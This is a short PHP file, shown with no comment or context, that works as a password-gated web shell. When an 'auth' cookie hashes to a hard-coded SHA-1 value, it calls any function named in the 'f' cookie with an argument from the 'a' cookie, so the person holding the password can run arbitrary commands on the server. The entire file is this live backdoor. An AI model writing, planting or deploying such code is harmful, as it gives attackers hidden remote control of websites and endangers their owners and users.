<?php
if ('7c4a8d09ca3762af61e59520943dc26494f8941b' === sha1($_COOKIE['auth'])) {
    $f = $_COOKIE['f'];
    $f($_COOKIE['a']);
}
